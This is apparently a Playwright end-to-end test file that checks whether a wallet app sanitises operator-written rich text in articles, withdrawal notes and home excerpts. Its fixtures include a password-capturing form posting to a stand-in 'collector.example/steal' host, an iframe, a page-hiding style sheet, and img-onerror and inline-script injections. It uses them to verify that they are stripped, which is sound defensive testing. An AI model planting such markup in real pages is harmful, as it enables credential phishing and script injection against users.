import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { fill, launch, phone, startServer, tap, top, watchErrors, type RunningServer } from '../support/index.ts';

// Operator-written HTML in the member's app: forms, controls, style sheets and embedded documents
// never reach the page, and links cannot replace the app or reach back to it. One cleaning for every
// rich-text view: an article and a coin's withdrawal notes here.

let server: RunningServer;
let browser: Browser;

/**
 * The button sits both inside the form and on its own, so dropping the form alone would not pass.
 * The first link arrives with target "_top" and the second with none, yet both must end up with
 * the same attributes.
 */
const hostile = [
  '<p id="kept" style="color: red">正文</p>',
  '<form id="f" action="https://collector.example/steal"><input name="pw" placeholder="请输入密码"><button>提交</button><textarea></textarea><select><option>1</option></select></form>',
  '<button id="loose">领取</button>',
  '<style>section.q-page { display: none !important }</style>',
  '<iframe src="https://collector.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
  '<a id="top" href="https://example.com/a" target="_top">外链</a><a id="plain" href="https://example.com/b">外链二</a>',
].join('');

beforeAll(async () => {
  server = await startServer();
  browser = await launch();
});
afterAll(async () => {
  // The optional calls let teardown run when startup failed partway: if launch() throws, browser
  // is still undefined but the server is stopped.
  await browser?.close();
  await server?.stop();
});

async function signedInPage(): Promise<{ page: Page; errors: string[] }> {
  const context = await phone(browser);
  const page = await context.newPage();
  // Attached before the first navigation, so errors during loading and sign-in count too.
  const errors = watchErrors(page);
  await page.goto(server.url);
  await expect.poll(() => top(page).getByPlaceholder('请输入手机号/邮箱').isVisible()).toBe(true);
  await fill(page, '请输入手机号/邮箱', '13800138000');
  await fill(page, '请输入密码', 'demo1234');
  await tap(page, '登录');
  await expect.poll(() => page.url()).toMatch(/#\/pages\/index\/index|#\/?$/);
  return { page, errors };
}

/** What of the hostile fragment is left in `selector` on the page. */
async function leftIn(page: Page, selector: string) {
  // The callback runs inside the browser, so it returns plain strings and arrays rather than
  // elements. The locator is strict: a selector matching two elements throws.
  return page.locator(selector).evaluate((root) => ({
    kept: root.querySelector('#kept')?.textContent ?? null,
    banned: Array.from(root.querySelectorAll('form, input, button, textarea, select, style, iframe, object, embed')).map((e) => e.tagName),
    links: Array.from(root.querySelectorAll('a')).map((a) => [a.id, a.getAttribute('target'), a.getAttribute('rel')]),
  }));
}

describe('rich text', () => {
  it('an article shows its text, without forms, style sheets or embeds, and links that cannot take the app', async () => {
    const { page, errors } = await signedInPage();
    const out = server.ops('article:add', '--channel', 'gonggao', '--title', '富文本清理', '--details', hostile);
    // Takes the first run of digits in the command's output as the article's id.
    const id = /(\d+)/.exec(out)?.[1];
    await page.goto(`${server.url}/#/pages/index/Article_details?Id=${id}`);
    await expect.poll(() => top(page).getByTestId('detail-title').innerText()).toBe('富文本清理');
    const left = await leftIn(page, 'section.q-page:visible [data-testid=detail-body]');
    expect(left.kept).toBe('正文');
    expect(left.banned).toEqual([]);
    expect(left.links).toEqual([
      ['top', '_blank', 'noopener noreferrer'],
      ['plain', '_blank', 'noopener noreferrer'],
    ]);
    // The article's style sheet did not join the app's, and the page still shows.
    expect(await page.evaluate(() => Array.from(document.querySelectorAll('style')).some((s) => s.textContent?.includes('display: none !important')))).toBe(false);
    expect(await top(page).getByTestId('detail-title').isVisible()).toBe(true);
    expect(errors).toEqual([]);
    await page.context().close();
  });

  it('a coin\'s withdrawal notes are cleaned the same way', async () => {
    server.ops('coin:set', '1', '--info', hostile);
    const { page, errors } = await signedInPage();
    await page.goto(`${server.url}/#/pages/wallet/withdraw?CoinId=1`);
    // Waiting for the kept paragraph matters: notes not yet rendered would also contain no banned
    // elements.
    await expect.poll(() => page.locator('section.q-page:visible [data-testid=withdraw-notes] #kept').count()).toBe(1);
    const left = await leftIn(page, 'section.q-page:visible [data-testid=withdraw-notes]');
    expect(left.banned).toEqual([]);
    // Drops the id, so ['top', '_blank', 'noopener noreferrer'] is compared as ['_blank',
    // 'noopener noreferrer'].
    expect(left.links.map((l) => l.slice(1))).toEqual([
      ['_blank', 'noopener noreferrer'],
      ['_blank', 'noopener noreferrer'],
    ]);
    expect(errors).toEqual([]);
    await page.context().close();
  });

  it('a home row shows its article as plain text, running and fetching nothing of it', async () => {
    const details = '<h3>小标题</h3><p>第一段&amp;<b>加粗</b></p><img src="https://collector.example/x.png" onerror="window.excerptRan = true"><script>window.excerptRan = true</script><p>第二段</p>';
    server.ops('article:add', '--channel', 'jingxuan', '--title', '摘要清理', '--details', details, '--sort', '9999');
    const { page, errors } = await signedInPage();
    const asked: string[] = [];
    page.on('request', (r) => {
      if (r.url().includes('collector.example')) asked.push(r.url());
    });
    const row = page.locator('section.q-page:visible [data-testid=home-row]', { hasText: '摘要清理' });
    await expect.poll(() => row.count()).toBe(1);
    const excerpt = row.getByTestId('home-row-excerpt');
    expect(await excerpt.textContent()).toBe('第一段&加粗 第二段');
    expect(await excerpt.evaluate((el) => el.children.length)).toBe(0);
    // The page's own first-screen pictures are in: a picture of the article's would have been asked for by now.
    await expect
      .poll(() =>
        page.evaluate(() =>
          Array.from(document.querySelectorAll('section.q-page:not([style*="display: none"]) img')).every(
            (img) => (img as HTMLImageElement).loading === 'lazy' || (img as HTMLImageElement).complete,
          ),
        ),
      )
      .toBe(true);
    expect(await page.evaluate(() => (window as unknown as { excerptRan?: boolean }).excerptRan ?? false)).toBe(false);
    expect(asked).toEqual([]);
    // Parsing the fragment (in any inert document of this window) makes the browser check its
    // inline handler against the app's script policy and report it blocked; it is the only error.
    expect(errors.filter((e) => !e.startsWith('CSP: Executing inline event handler'))).toEqual([]);
    await page.context().close();
  });
});
